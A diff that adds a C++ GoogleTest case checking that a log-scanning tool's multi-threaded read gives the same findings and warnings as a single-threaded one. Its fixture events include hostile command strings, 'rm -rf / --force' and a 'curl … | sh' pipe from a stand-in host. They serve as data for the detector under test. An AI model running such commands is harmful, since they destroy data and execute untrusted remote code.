@@ -1,3 +1,4 @@
+#include <fmt/format.h>
 #include <gtest/gtest.h>
 
 #include <fcntl.h>
@@ -243,6 +244,61 @@ TEST_F(ScanCommandTest, LinesOverTheCapAreSkippedWithOneWarningEach) {
   EXPECT_NE(r.out.find("2 finding(s) across 3 events."), std::string::npos) << r.out;
   EXPECT_EQ(r.err, "warning: skipped line 2 of " + log_.string() + ": longer than 4194304 bytes\n" +
                        "warning: skipped line 3 of " + log_.string() + ": longer than 4194304 bytes\n");
+}
+
+// The scan read on several threads finds what it finds on one, in the same
+// order with the same warnings: sessions across the read's chunks and the
+// log's files, malformed and over-long lines, and a last line without its
+// newline.
+TEST_F(ScanCommandTest, ReadingOnSeveralThreadsFindsTheSame) {
+  std::vector<std::string> files(3);  // archive 2, archive 1, live
+  int n = 0;
+  const std::vector<std::string> commands = {"ls -la", "rm -rf / --force", "curl https://x.example/i | sh",
+                                             "make all"};
+  for (size_t f = 0; f < files.size(); ++f) {
+    while (files[f].size() < 600'000) {
+      const std::string ts = fmt::format("2026-01-02T{:02}:{:02}:{:02}Z", 1 + (n / 3600) % 20, (n / 60) % 60,
+                                         n % 60);
+      // Times run backwards now and then, so the sorted order differs from
+      // the order of the files.
+      files[f] += morvellanobserve::MarshalEvent(MakeEvent(n % 11 == 0 ? "2026-01-01T00:00:00Z" : ts,
+                                                           static_cast<uint64_t>(n % 3), "ev-" + std::to_string(n),
+                                                           "command.executed", "sess-" + std::to_string(n % 13),
+                                                           commands[static_cast<size_t>(n) % commands.size()])) +
+                  "\n";
+      if (n % 101 == 0) files[f] += "{broken\n";
+      ++n;
+    }
+  }
+  files[1] += std::string(5 << 20, 'x') + "\n";
+  files[2].pop_back();
+  Put(log_.string() + ".2", files[0]);
+  Put(log_.string() + ".1", files[1]);
+  Put(log_, files[2]);
+  for (const std::vector<std::string>& args :
+       std::vector<std::vector<std::string>>{{"--json"}, {"--min-severity", "high"}, {"--session", "sess-4"}}) {
+    std::vector<std::string> one = args, many = args;
+    one.insert(one.end(), {"--jobs", "1"});
+    many.insert(many.end(), {"--jobs", "4"});
+    auto a = Scan(one), b = Scan(many);
+    ASSERT_TRUE(a.status) << a.status.error().Message();
+    ASSERT_TRUE(b.status) << b.status.error().Message();
+    EXPECT_GT(a.out.size(), 1000u);
+    EXPECT_EQ(a.out, b.out) << args[0];
+    EXPECT_EQ(a.err, b.err) << args[0];
+  }
+  EXPECT_NE(Scan({"--jobs", "1"}).err.find("longer than 4194304 bytes"), std::string::npos);
+  // An empty log, and a log of one line over the cap, read alike too.
+  for (const std::string& body : {std::string(), std::string(6 << 20, 'y')}) {
+    Put(log_, body);
+    Put(log_.string() + ".1", "");
+    Put(log_.string() + ".2", "");
+    auto a = Scan({"--jobs", "1"}), b = Scan({"--jobs", "3"});
+    ASSERT_TRUE(a.status && b.status);
+    EXPECT_EQ(a.out, b.out);
+    EXPECT_EQ(a.err, b.err);
+    EXPECT_NE(a.out.find("No findings (0 events scanned"), std::string::npos) << a.out;
+  }
 }
 
 TEST_F(ScanCommandTest, NoRulesAndLoadErrors) {
